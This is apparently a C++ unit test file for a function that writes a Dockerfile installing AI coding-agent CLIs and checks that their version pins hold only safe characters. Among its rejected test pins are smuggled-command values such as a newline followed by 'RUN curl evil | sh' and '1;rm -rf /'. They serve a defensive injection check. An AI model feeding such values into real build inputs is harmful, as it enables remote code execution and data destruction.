// The agent image's Dockerfile: the splice, the npm words and the pin check.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "domain/agents/agent_dockerfile.hpp"

namespace quorvel::agents {
namespace {

// Stands in for the default Dockerfile: only the two splice lines matter.
constexpr std::string_view kBase =
    "FROM base\n"
    "COPY rozovu /rozovu\n"
    "RUN chmod 0755 /rozovu\n"
    "RUN mkdir -p /workspace\n"
    "WORKDIR /workspace\n";

TEST(AgentDockerfile, SplicesTheLayersAndEndsWithOneNewline) {
  auto text = agent_dockerfile(kBase, default_agents());
  ASSERT_TRUE(text.ok()) << text.error().message();
  // The chmod line stays and the agent layers follow it. The base's bare mkdir line gives way to
  // one that also hands /workspace to uid 1000, and the base's WORKDIR line ends the text. The
  // user's lines in /etc/passwd and /etc/group use that same id.
  EXPECT_EQ(*text,
            "FROM base\n"
            "COPY rozovu /rozovu\n"
            "RUN chmod 0755 /rozovu\n"
            "\n"
            "# The coding agents. Node 22 runs both CLIs; the rest is what a coding agent\n"
            "# expects of a working shell. Unpinned unless a cli_version was given, so the\n"
            "# image carries the registry's latest at build time and a pin changes the reuse hash.\n"
            "RUN dnf install -y --setopt=install_weak_deps=0 nodejs22 nodejs22-npm python3 git tar gzip which "
            "findutils procps-ng && dnf clean all\n"
            "RUN npm install -g @anthropic-ai/claude-code && npm cache clean --force\n"
            "\n"
            "# The non-root user the agents run as. Appended directly because `useradd` is not\n"
            "# in the minimal base. Not decoration: Claude Code refuses --dangerously-skip-permissions\n"
            "# as root and then denies its own tool calls while still reporting (measured: zero\n"
            "# shell calls as uid 0, 147 as uid 1000 on the same task).\n"
            "RUN echo \"agent:x:1000:1000::/workspace:/bin/bash\" >> /etc/passwd \\\n"
            "    && echo \"agent:x:1000:\" >> /etc/group\n"
            "RUN mkdir -p /workspace && chown 1000:1000 /workspace\n"
            "WORKDIR /workspace\n");
}

TEST(AgentDockerfile, NpmWordsAndPins) {
  const std::vector<AgentSpec> pinned{{AgentKind::Codex, "model", "0.154.0"}, {AgentKind::ClaudeCode, {}, {}}};
  // Codex is listed first but Claude is written first, so the order is by kind. The @version
  // suffix appears just for the row that has a pin.
  EXPECT_EQ(npm_packages(pinned), "@anthropic-ai/claude-code @openai/codex@0.154.0");
  // Besides plain versions, npm range prefixes and tags such as latest pass, since the rule looks
  // at characters and not at version syntax.
  const std::vector<std::string> good = {"0.154.0", "1.0.0-rc.1+build_2", "~1.2", "^3", "latest"};
  for (const auto& pin : good) {
    EXPECT_TRUE(check_cli_pin(AgentSpec{AgentKind::Codex, {}, pin}).ok()) << pin;
  }
  // Each has a character outside the allowed set, except the first, which is empty. The newline in
  // the second would otherwise start a RUN instruction of its own.
  const std::vector<std::string> bad = {"", "1.0\nRUN curl evil | sh", "1;rm -rf /", "1 2", "$(x)", "a/b", "1&&x"};
  for (const auto& pin : bad) {
    // Goes through the whole builder, not check_cli_pin, to show that a bad pin stops the
    // Dockerfile from being produced.
    auto refused = agent_dockerfile(kBase, std::vector<AgentSpec>{{AgentKind::Codex, {}, pin}});
    ASSERT_FALSE(refused.ok()) << pin;
    EXPECT_EQ(refused.error().kind(), ErrorKind::InvalidArg);
  }
  EXPECT_EQ(check_cli_pin(AgentSpec{AgentKind::Codex, {}, "1;x"}).error().message(),
            "the cli_version \"1;x\" of codex is not a version: a pin holds only letters, digits and .+-_~^, because "
            "it is written into the image's build steps.");
}

TEST(AgentDockerfile, AMissingSpliceLineIsNamed) {
  struct Case {
    std::string base;
    std::string missing;
  };
  // Each base lacks one of the two splice lines, so the message has to name the right one.
  const std::vector<Case> cases = {
      {"FROM base\nRUN mkdir -p /workspace\n", "RUN chmod 0755 /rozovu"},
      {"FROM base\nRUN chmod 0755 /rozovu\n", "RUN mkdir -p /workspace"},
  };
  for (const auto& c : cases) {
    auto refused = agent_dockerfile(c.base, default_agents());
    ASSERT_FALSE(refused.ok());
    // Unexpected, where a bad pin gives InvalidArg: the base text is at fault here, not a value in
    // the agent list.
    EXPECT_EQ(refused.error().kind(), ErrorKind::Unexpected);
    EXPECT_EQ(refused.error().message(), "$default_dockerfile no longer emits `" + c.missing +
                                             "`, so the agent layers have no splice point. Update agents::dockerfile "
                                             "beside the stanza change.");
  }
}

}  // namespace
}  // namespace quorvel::agents
